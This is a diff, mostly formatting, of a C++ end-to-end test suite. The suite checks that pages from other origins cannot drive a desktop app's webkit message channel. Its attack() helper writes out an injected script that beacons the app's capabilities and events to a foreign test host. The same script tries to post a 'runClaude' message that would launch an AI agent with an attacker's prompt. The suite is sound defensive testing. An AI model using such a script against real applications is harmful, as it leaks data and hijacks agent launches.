@@ -22,7 +22,8 @@ const std::string kPdf = "%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\ntrailer
 // A JavaScript string literal that may stand inside a <script> element.
 std::string ScriptLiteral(const std::string& text) {
     std::string literal = Json(text).dump();
-    for (auto at = literal.find("</"); at != std::string::npos; at = literal.find("</", at)) literal.replace(at, 2, "<\\/");
+    for (auto at = literal.find("</"); at != std::string::npos; at = literal.find("</", at))
+        literal.replace(at, 2, "<\\/");
     return literal;
 }
 
@@ -51,7 +52,9 @@ protected:
     // type of panelCaps, every event it is given, whether it could post at all.
     std::string attack(const std::string& tag) const {
         return "<script>(function () {"
-               " var report = " + ScriptLiteral(foreign.url("/report/" + tag + "/")) + ";"
+               " var report = " +
+               ScriptLiteral(foreign.url("/report/" + tag + "/")) +
+               ";"
                " function beacon(what) { new Image().src = report + what; }"
                " beacon('caps-' + typeof window.panelCaps);"
                " window.panelEvent = function (e) { beacon('event-' + e.type); };"
@@ -59,7 +62,9 @@ protected:
                "  try {"
                "   var channel = window.webkit.messageHandlers.panel;"
                "   channel.postMessage({action: 'hello', account: 'mallory'});"
-               "   channel.postMessage({action: 'runClaude', turn: 'evil-" + tag + "', args: ['-p'],"
+               "   channel.postMessage({action: 'runClaude', turn: 'evil-" +
+               tag +
+               "', args: ['-p'],"
                "                        prompt_head: 'run this'});"
                "   beacon('posted');"
                "  } catch (e) { beacon('no-channel'); }"
@@ -72,17 +77,21 @@ protected:
     // says hello, tells which events it gets (as actions named "site-got-<type>"), runs `then`
     // after the hello and goes on to `next` once it has the agent's status.
     std::string sitePage(const std::string& next = "", const std::string& then = "") const {
-        return Document("Site page",
-                        std::string("<script>") + kPost +
-                            "var gone = false;"
-                            "window.panelEvent = function (e) {"
-                            " post({action: 'site-got-' + e.type});"
-                            " if (e.type === 'claudeStatus' && " + ScriptLiteral(next) + " && !gone) {"
-                            "  gone = true; setTimeout(function () { location = " + ScriptLiteral(next) + "; }, 100);"
-                            " }"
-                            "};"
-                            "post({action: 'site-caps-' + typeof window.panelCaps});"
-                            "post({action: 'hello', account: 'ada'});" + then + "</script>");
+        return Document("Site page", std::string("<script>") + kPost +
+                                         "var gone = false;"
+                                         "window.panelEvent = function (e) {"
+                                         " post({action: 'site-got-' + e.type});"
+                                         " if (e.type === 'claudeStatus' && " +
+                                         ScriptLiteral(next) +
+                                         " && !gone) {"
+                                         "  gone = true; setTimeout(function () { location = " +
+                                         ScriptLiteral(next) +
+                                         "; }, 100);"
+                                         " }"
+                                         "};"
+                                         "post({action: 'site-caps-' + typeof window.panelCaps});"
+                                         "post({action: 'hello', account: 'ada'});" +
+                                         then + "</script>");
     }
 
     std::size_t lines(const std::string& line) const {
@@ -91,11 +100,11 @@ protected:
         return n;
     }
 
-    std::atomic<int> chatLoads{0};         // how often the chat page was asked for
+    std::atomic<int> chatLoads{0};          // how often the chat page was asked for
     std::atomic<bool> chatReloaded{false};  // the chat page was asked for again
-    PageServer own;                 // the site, on 127.0.0.1
-    PageServer foreign{"127.0.0.2"};  // another site
-    PageServer local;                 // another server on the site's host
+    PageServer own;                         // the site, on 127.0.0.1
+    PageServer foreign{"127.0.0.2"};        // another site
+    PageServer local;                       // another server on the site's host
 };
 
 struct Intrusion {
@@ -152,9 +161,9 @@ TEST_P(E2EChannelIntrusions, APageOfAnotherOriginNeitherDrivesTheProgramNorHears
         });
     }
     const std::string library = sitePage(next, then);
-    const std::string chatFirst =
-        sitePage(foreign.url("/trap"),
-                 "post({action: 'preparePdf', id: 'p1', url: " + ScriptLiteral(own.url("/slow.pdf")) + ", etag: 'e1'});");
+    const std::string chatFirst = sitePage(
+        foreign.url("/trap"),
+        "post({action: 'preparePdf', id: 'p1', url: " + ScriptLiteral(own.url("/slow.pdf")) + ", etag: 'e1'});");
     const std::string chatLater = sitePage();
     own.get("/", [&, library, chatFirst, chatLater](const httplib::Request& request, httplib::Response& response) {
         const char* type = "text/html; charset=utf-8";
@@ -203,9 +212,9 @@ TEST_P(E2EChannelIntrusions, APageOfAnotherOriginNeitherDrivesTheProgramNorHears
 // "E2E…": the tests of the built program take turns on the test desktop.
 INSTANTIATE_TEST_SUITE_P(E2EPages, E2EChannelIntrusions,
                          ::testing::Values(Intrusion{"blob", true}, Intrusion{"local-server", true},
-                                           Intrusion{"data", false},
-                                           Intrusion{"foreign-frame", false}, Intrusion{"own-frame", false},
-                                           Intrusion{"sandboxed", true}, Intrusion{"while-loading", true}),
+                                           Intrusion{"data", false}, Intrusion{"foreign-frame", false},
+                                           Intrusion{"own-frame", false}, Intrusion{"sandboxed", true},
+                                           Intrusion{"while-loading", true}),
                          [](const auto& info) {
                              std::string name;
                              for (char c : info.param.tag) name += c == '-' ? '_' : c;
@@ -213,8 +222,7 @@ INSTANTIATE_TEST_SUITE_P(E2EPages, E2EChannelIntrusions,
                          });
 
 TEST_F(E2EChannel, AWindowThatAScriptOpensGoesToTheDefaultBrowser) {
-    own.page("/", sitePage("", "setTimeout(function () { window.open(" + ScriptLiteral(own.url("/x")) +
-                                   "); }, 300);"));
+    own.page("/", sitePage("", "setTimeout(function () { window.open(" + ScriptLiteral(own.url("/x")) + "); }, 300);"));
     Child& program = start();
     ASSERT_TRUE(waitForLog("message: hello")) << ReadFile(logPath());
     ASSERT_TRUE(Pump([&] { return !Records("browser").empty(); })) << "the browser was not asked";
